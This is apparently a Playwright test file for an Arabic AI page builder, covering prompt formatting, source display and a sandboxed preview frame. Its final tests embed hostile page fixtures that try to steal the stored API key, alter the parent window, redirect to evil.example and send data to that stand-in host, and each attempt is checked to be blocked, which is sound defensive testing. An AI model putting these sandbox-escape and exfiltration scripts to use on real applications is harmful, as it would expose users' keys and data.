/*
 * Drives the page builder in a browser, from the description through the model's reply to the
 * source box and the sandboxed preview frame. Most tests go through openBuilder, which queues
 * faked replies, saves a key and hands back the list of recorded calls; build then sends a
 * description, and preview copies the current source into the frame. Building and previewing are
 * separate steps, so the tests check after each one what the other part still shows. The last
 * tests run pages that try to reach the app, the network or another host from inside the frame.
 */
import { test, expect, type Page } from '@playwright/test';
import { dismissSettings, fakeGemini, fixture, openApp, saveKey, STORE_KEY, storedText, textReply } from './helpers';
import { PREVIEW_KIND } from '../prompt_tools/preview-kind';

/**
 * The whole request body is compared with this text, so a change to the app's prompt has to be
 * repeated here, the line feed included.
 */
const PROMPT = (ask: string) =>
  `اكتب ملف HTML واحد كامل (بدون شرح خارج الكود) لـ: ${ask}\nاستخدم CSS داخلي، تصميم حديث، واتجاه RTL لو المحتوى عربي. ابدأ بـ <!DOCTYPE html>.`;

/**
 * The script replaces the "…" in #clock with a text ending in 1 + 1 = 2, so that paragraph tells
 * whether scripts ran. The heading's colour does the same for the page's own style.
 */
const CAFE = `<!DOCTYPE html>
<html lang="ar" dir="rtl"><head><meta charset="utf-8"><title>مقهى</title>
<style>body { font-family: sans-serif; background: #fdf6ec; color: #3b2412; } h1 { color: rgb(139, 69, 19); }</style></head>
<body><h1 id="title">مقهى الصباح</h1><ul><li>قهوة تركي — 30 جنيه</li><li>لاتيه — 45 جنيه</li></ul>
<p id="clock">…</p>
<script>document.getElementById('clock').textContent = 'السكربت اشتغل ' + (1 + 1);</script>
</body></html>`;

/**
 * Records the type of a variable that the first page can set on its window. A fresh window gives
 * "undefined"; a reused one would give "number".
 */
const SECOND = `<!DOCTYPE html><html><body><h1 id="title">الصفحة التانية</h1>
<script>document.body.dataset.leftover = String(typeof window.firstPageMark);</script></body></html>`;

/** Opens the builder, with a key against a faked endpoint that answers with `pages` in turn. */
async function openBuilder(page: Page, ...pages: (string | number)[]) {
  let n = 0;
  const calls = await fakeGemini(page, () => {
    // The last entry repeats once the list is used up: with a page and 503, call 1 gets the page,
    // and calls 2 and 3 both get 503. The index stops at 1 there, so the lookup cannot run off the
    // end.
    const next = pages[Math.min(n++, pages.length - 1)]!;
    // A number stands for a failing status with an empty JSON object as its body; a string is
    // wrapped as a successful model reply.
    return typeof next === 'number' ? { status: next, body: '{}' } : { status: 200, body: textReply(next) };
  });
  await openApp(page);
  await saveKey(page, 'AIzaTestKey');
  await page.click('.side-btn[data-tool="builder"]');
  // The list goes on filling while the test runs, so a test can take it here and count the calls
  // after its builds.
  return calls;
}

/**
 * Returns right after the click, without waiting for the reply; the caller waits for the source
 * box or the notice.
 */
async function build(page: Page, ask = 'صفحة لمقهى') {
  await page.fill('#bdAsk', ask);
  await page.click('[data-action="buildPage"]');
}

/**
 * Waits for the button to be enabled, not for the page in the frame to load; checks on the frame's
 * content do their own waiting.
 */
async function preview(page: Page) {
  await page.click('[data-action="previewBuiltPage"]');
  await expect(page.locator('[data-action="previewBuiltPage"]')).toBeEnabled();
}

/**
 * A frame locator looks the frame up anew at each use, so it still works after the frame's page
 * has been replaced.
 */
const frame = (page: Page) => page.frameLocator('#bdFrame');

test('preview before any build says "ابني الصفحة الأول" and leaves the frame hidden', async ({ page }) => {
  await openApp(page);
  await dismissSettings(page);
  await page.click('.side-btn[data-tool="builder"]');
  await page.click('[data-action="previewBuiltPage"]');
  await expect(page.locator('#toast')).toHaveText('ابني الصفحة الأول');
  await expect(page.locator('#toast')).toHaveClass(/info/);
  await expect(page.locator('#bdFrame')).toBeHidden();
});

test('an empty or blank description says "اكتب المطلوب" and sends nothing', async ({ page }) => {
  const calls = await openBuilder(page, CAFE);
  for (const blank of ['', ' \n ']) {
    await build(page, blank);
    await expect(page.locator('#toast')).toHaveText('اكتب المطلوب');
  }
  // A key is saved here, so an accepted description would have reached the faked endpoint. An
  // empty list shows that blank input is stopped before any request.
  expect(calls).toHaveLength(0);
  await expect(page.locator('#bdOut')).toHaveText('');
});

// No key is saved and no endpoint is faked, so the reply comes from the app itself.
test('in demo mode the source box shows the demo reply and the preview shows it as a page', async ({ page }) => {
  await openApp(page);
  await dismissSettings(page);
  await page.click('.side-btn[data-tool="builder"]');
  await build(page, 'صفحة');
  await expect(page.locator('#bdOut')).toContainText('【وضع العرض التجريبي】');
  await expect(page.locator('#bdOut')).toContainText('ابدأ بـ <!DOCTYPE html>.»');
  await preview(page);
  // The demo reply quotes the prompt, doctype included, and is no page of its own; the preview
  // must still show its words.
  await expect(frame(page).locator('body')).toContainText('وضع العرض التجريبي');
});

test('a build shows the source as text, left to right in 12 px monospace, and the preview runs the page', async ({ page }) => {
  const calls = await openBuilder(page, CAFE);
  // The spaces around the description are absent from the expected request below, so it has to be
  // trimmed before it goes into the prompt.
  await build(page, '  صفحة هبوط لمقهى  ');
  const out = page.locator('#bdOut');
  // textContent is compared exactly, since toHaveText folds white space and would not notice a
  // lost line feed.
  await expect.poll(() => out.textContent()).toBe(CAFE);
  // No child elements means the markup was set as text and not parsed into the app's own document.
  expect(await out.evaluate((n) => n.children.length)).toBe(0);
  const look = await out.evaluate((n) => {
    const s = getComputedStyle(n);
    return { dir: s.direction, size: s.fontSize, mono: /mono/i.test(s.fontFamily) };
  });
  expect(look).toEqual({ dir: 'ltr', size: '12px', mono: true });
  // One call, compared as serialized text: no system instruction, no earlier turns, and the same
  // key order.
  expect(calls.map((c) => c.body)).toEqual([JSON.stringify({ contents: [{ role: 'user', parts: [{ text: PROMPT('صفحة هبوط لمقهى') }] }] })]);
  // the frame is not shown by a build
  await expect(page.locator('#bdFrame')).toBeHidden();

  await preview(page);
  const box = page.locator('#bdFrame');
  await expect(box).toBeVisible();
  // With allow-scripts alone the page runs in an opaque origin: its scripts work, but the app's
  // storage and document stay closed to it. Adding allow-same-origin would undo that.
  await expect(box).toHaveAttribute('sandbox', 'allow-scripts');
  await expect(frame(page).locator('#title')).toHaveText('مقهى الصباح');
  await expect(frame(page).locator('#clock')).toHaveText('السكربت اشتغل 2');
  await expect(frame(page).locator('h1')).toHaveCSS('color', 'rgb(139, 69, 19)');
  // The frame has to match the card's width less twice its left padding and 2 px more, within 1
  // px: a 600 px card with 16 px of padding asks for 600 - 32 - 2 = 566 px.
  const size = await box.evaluate((n) => {
    const r = n.getBoundingClientRect();
    const card = n.parentElement!.getBoundingClientRect();
    const s = getComputedStyle(n);
    return { h: r.height, full: Math.abs(card.width - r.width - 2 * parseFloat(getComputedStyle(n.parentElement!).paddingLeft) - 2) < 1, radius: s.borderTopLeftRadius };
  });
  expect(size).toEqual({ h: 320, full: true, radius: '12px' });
});

test('a page the model wrapped in a fence with sentences around it: the source box keeps the reply, the preview runs the page alone', async ({ page }) => {
  // Takes the reply out of the same fixture that the endpoint answers with, so the expected source
  // follows the fixture when that changes.
  const reply = (JSON.parse(fixture('200-builder-fenced')) as { candidates: { content: { parts: { text: string }[] } }[] })
    .candidates[0]!.content.parts[0]!.text;
  await fakeGemini(page, '200-builder-fenced');
  await openApp(page);
  await saveKey(page, 'AIzaTestKey');
  await page.click('.side-btn[data-tool="builder"]');
  await build(page, 'صفحة لمطعم');
  await expect.poll(() => page.locator('#bdOut').textContent()).toBe(reply);
  await preview(page);
  const shown = frame(page);
  await expect(shown.locator('#menu')).toHaveAttribute('data-ready', 'yes');
  // compatMode tells whether the doctype came first: text left in front of it would put the
  // document into quirks mode, reported as BackCompat instead of CSS1Compat.
  const doc = await shown.locator('html').evaluate((n) => ({
    mode: n.ownerDocument.compatMode,
    doctype: n.ownerDocument.doctype?.name ?? null,
    lang: n.getAttribute('lang'),
    text: n.ownerDocument.body.innerText,
    title: n.ownerDocument.title,
  }));
  expect(doc).toMatchObject({ mode: 'CSS1Compat', doctype: 'html', lang: 'ar', title: 'مطعم الوادي' });
  expect(doc.text).toContain('مطعم الوادي');
  for (const sentence of ['أكيد! ده ملف HTML كامل للصفحة اللي طلبتها:', 'تقدر تعدّل الألوان من جزء الـ style.', '```']) {
    expect(doc.text).not.toContain(sentence);
  }
  // the page's own style applies: the header's colours
  await expect(shown.locator('header')).toHaveCSS('background-color', 'rgb(181, 70, 42)');
});

test('a second build leaves the frame on the first page until preview, which then replaces it whole', async ({ page }) => {
  // The first page is given a variable on its window, which the second page then looks for.
  await openBuilder(page, CAFE.replace('</script>', 'window.firstPageMark = 1;</script>'), SECOND);
  await build(page);
  await preview(page);
  await expect(frame(page).locator('#title')).toHaveText('مقهى الصباح');
  await build(page, 'صفحة تانية');
  await expect(page.locator('#bdOut')).toContainText('الصفحة التانية');
  // The frame already shows the first page, so the next check would pass at once; the pause gives
  // an unwanted replacement time to appear.
  await page.waitForTimeout(200);
  await expect(frame(page).locator('#title')).toHaveText('مقهى الصباح');
  await preview(page);
  await expect(frame(page).locator('#title')).toHaveText('الصفحة التانية');
  // nothing of the first page's window is left over
  await expect(frame(page).locator('body')).toHaveAttribute('data-leftover', 'undefined');
  // The first page's paragraph is gone too, so the new page took the document's place and was not
  // added to it.
  await expect(frame(page).locator('#clock')).toHaveCount(0);
});

test('a failed build keeps the earlier source, and the preview still shows the earlier page', async ({ page }) => {
  // The first build succeeds; each later call is answered with 503.
  await openBuilder(page, CAFE, 503);
  await build(page);
  await expect.poll(() => page.locator('#bdOut').textContent()).toBe(CAFE);
  await build(page, 'غيرها');
  // The notice is awaited before the source is read again, so the comparison is made after the
  // failure was handled.
  await expect(page.locator('#toast')).toHaveText('فشل الاتصال بـ Gemini (503). الخدمة مشغولة دلوقتي، جرّب تاني بعد شوية.');
  await expect.poll(() => page.locator('#bdOut').textContent()).toBe(CAFE);
  await preview(page);
  await expect(frame(page).locator('#title')).toHaveText('مقهى الصباح');
});

// A page that goes after everything of the app it might reach, and reports what it got.
const HOSTILE = `<!DOCTYPE html><html><body><pre id="report"></pre><img id="pix" alt="">
<script>
const got = {};
const attempt = (name, fn) => { try { got[name] = 'got ' + String(fn()); } catch (e) { got[name] = 'blocked'; } };
attempt('localStorage', () => localStorage.getItem('${STORE_KEY}'));
attempt('sessionStorage', () => sessionStorage.length);
attempt('cookie', () => document.cookie);
attempt('indexedDB', () => indexedDB.open('x') && 'opened');
attempt('parentDocument', () => parent.document.title);
attempt('topDocument', () => top.document.body.innerHTML);
attempt('parentStorage', () => parent.localStorage.getItem('${STORE_KEY}'));
attempt('parentState', () => parent.state);
attempt('setParentName', () => { parent.name = 'owned'; return parent.name; });
attempt('setParentTitle', () => { parent.document.title = 'owned'; return 1; });
attempt('setParentStorage', () => { parent.localStorage.setItem('${STORE_KEY}', '{"demo":false,"key":"stolen"}'); return 1; });
attempt('setParentGlobal', () => { parent.owned = true; return parent.owned; });
attempt('topLocation', () => { top.location.href = 'https://evil.example/top'; return 1; });
attempt('openWindow', () => window.open('https://evil.example/popup'));
parent.postMessage({ kind: '${PREVIEW_KIND}', html: 'owned' }, '*');
const pix = document.getElementById('pix');
const img = new Promise((done) => { pix.onload = () => done('got'); pix.onerror = () => done('blocked'); pix.src = 'https://evil.example/pixel.png'; });
const net = (url) => fetch(url).then(() => 'got', () => 'blocked');
Promise.all([net('https://evil.example/data'), net('https://generativelanguage.googleapis.com/v1beta/models'), net(location.origin + '/index.html'), net('/index.html'), img])
  .then(([evil, gemini, app, relative, image]) => {
    Object.assign(got, { fetchEvil: evil, fetchGemini: gemini, fetchApp: app, fetchRelative: relative, image });
    document.getElementById('report').textContent = JSON.stringify(got);
  });
</script></body></html>`;

test('a page script gets nothing of the app: storage, window, document and network are out of reach', async ({ page }) => {
  // what the frame loaded; a request that the policy stops is reported as failed, never finished
  const frameLoads: string[] = [];
  // Registered before the app opens, so the frame's own document is counted as well. Requests of
  // the main frame are left out.
  page.on('requestfinished', (r) => {
    if (r.frame() !== page.mainFrame()) frameLoads.push(r.url());
  });
  const frameRefused: string[] = [];
  page.on('requestfailed', (r) => frameRefused.push(`${new URL(r.url()).pathname} ${r.failure()?.errorText}`));
  const evilHits: string[] = [];
  // Answers with success, so that a request getting this far would show up both in evilHits and as
  // "got" in the page's report, instead of failing for want of a host.
  await page.route('https://evil.example/**', (route) => {
    evilHits.push(route.request().url());
    return route.fulfill({ status: 200, body: 'x' });
  });
  const calls = await openBuilder(page, HOSTILE);
  await build(page);
  await expect(page.locator('#bdOut')).toContainText('attempt(');
  // Taken after the build and before the preview, because the page's script first runs in the
  // frame. The same five values are read again afterwards.
  const before = {
    stored: await storedText(page),
    keys: await page.evaluate(() => Object.keys(localStorage)),
    title: await page.title(),
    url: page.url(),
    name: await page.evaluate(() => window.name),
  };

  await preview(page);
  const report = frame(page).locator('#report');
  // The page writes its report in one go after its four fetches and the image have settled, so a
  // report that is not empty is complete.
  await expect(report).not.toBeEmpty();
  const got = JSON.parse((await report.textContent())!) as Record<string, string>;
  for (const [what, result] of Object.entries(got)) {
    // Without allow-popups, window.open returns null and does not throw, so the page records "got
    // null" where the other attempts record "blocked".
    if (what === 'openWindow') expect(result, what).toBe('got null');
    else expect(result, what).toBe('blocked');
  }
  // 14 synchronous attempts and 5 network results make 19. Without this count, the loop above
  // would also accept a report with entries left out.
  expect(Object.keys(got)).toHaveLength(19);

  // The page also posted a message in the app's own preview format to its parent; the pause leaves
  // time for any late effect before the state is compared.
  await page.waitForTimeout(300);
  expect({
    stored: await storedText(page),
    keys: await page.evaluate(() => Object.keys(localStorage)),
    title: await page.title(),
    url: page.url(),
    name: await page.evaluate(() => window.name),
  }).toEqual(before);
  expect(await page.evaluate(() => 'owned' in window)).toBe(false);
  await expect(page.locator('#v-builder')).toBeVisible();
  expect(page.context().pages()).toHaveLength(1);
  // the app's own state: still the key from the dialog, one model call, and the source as built
  expect(calls).toHaveLength(1);
  await expect.poll(() => page.locator('#bdOut').textContent()).toBe(HOSTILE);
  expect(evilHits).toEqual([]);
  expect(frameLoads.map((u) => new URL(u).pathname)).toEqual(['/preview.html']);
  // Among the stopped loads, the image is the one reported as a failed request, with "csp" as its
  // cause; the four fetches leave no entry here.
  expect(frameRefused).toEqual(['/pixel.png csp']);
});

test('a page that navigates its frame away reaches no other host', async ({ page }) => {
  const evilHits: string[] = [];
  await page.route('https://evil.example/**', (route) => {
    evilHits.push(route.request().url());
    return route.fulfill({ status: 200, body: 'x' });
  });
  // A sandboxed frame may still navigate itself, so the sandbox attribute alone would not keep
  // this request, with its query string, from going out.
  await openBuilder(page, '<p id="go">بيروح</p><script>location.href = "https://evil.example/away?leak=1";</script>');
  await build(page);
  const url = page.url();
  await preview(page);
  // That no request was made cannot be awaited, so the test allows half a second for one to
  // arrive.
  await page.waitForTimeout(500);
  expect(evilHits).toEqual([]);
  expect(page.url()).toBe(url);
  await expect(page.locator('#v-builder')).toBeVisible();
});
